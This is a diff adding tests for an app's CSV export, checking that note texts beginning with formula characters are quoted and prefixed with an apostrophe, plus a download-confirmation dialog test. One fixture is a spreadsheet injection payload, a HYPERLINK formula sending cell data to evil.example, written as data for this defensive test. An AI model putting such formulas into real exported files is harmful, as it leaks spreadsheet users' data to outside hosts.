@@ -89,6 +89,21 @@ describe('notes text', () => {
     ['a lone LF', [note('2024-06-07', 'a\nb')], '07 Jun 2024 ," a\nb"\r\n'],
     ['an id of neither form as stored', [note('someday', 'x')], 'someday , x\r\n'],
     ['an empty text', [note('2024-06-07', '')], '07 Jun 2024 , \r\n'],
+    [
+      'a formula: quoted, with a leading apostrophe',
+      [note('2024-01-01', '=HYPERLINK("http://evil.example/?"&A1,"click")')],
+      '01 Jan 2024 ," \'=HYPERLINK(""http://evil.example/?""&A1,""click"")"\r\n',
+    ],
+    ...['+1', '-1', '@SUM(A1)', '\tx', '\rx'].map(
+      (text): [string, ReturnType<typeof note>[], string] => [
+        `a text beginning ${JSON.stringify(text[0])}`,
+        [note('2024-06-07', text)],
+        `07 Jun 2024 ," '${text}"\r\n`,
+      ],
+    ),
+    ['a formula sign later in the text', [note('2024-06-07', 'a=b-c')], '07 Jun 2024 , a=b-c\r\n'],
+    ['spaces before the sign', [note('2024-06-07', '  =1')], '07 Jun 2024 ," \'  =1"\r\n'],
+    ['an id of neither form read as a formula', [note('=1+1', 'x')], '"\'=1+1" , x\r\n'],
   ])('%s', (_name, notes, lines) => {
     const text = convertNoteToCSV(notes);
     expect(text).toBe(notes.length === 0 ? lines : `Date, Notes \n${lines}`);
@@ -190,6 +205,23 @@ describe('export steps', () => {
     expect(memory.dialogs.shown).toEqual([]);
     expect(memory.share.shared).toEqual([]);
   });
+
+  it.each([
+    ['history', printHistory, 'QelHistory.csv'],
+    ['notes', printNote, 'QelNotes.csv'],
+  ])(
+    'a %s export saved as a download names the file; one shared says nothing',
+    async (_n, print, name) => {
+      await insertNewHistoryList(twoPeriods());
+      await print();
+      expect(memory.dialogs.shown).toEqual([]);
+      memory.share.fileOutcome = 'saved';
+      await print();
+      expect(memory.dialogs.shown).toEqual([
+        expect.objectContaining({ title: 'Corvela', message: `Saved to your downloads: ${name}` }),
+      ]);
+    },
+  );
 
   it('a share sheet that fails is logged, not thrown', async () => {
     memory.share.faults.failNext(new Error('no activity'));
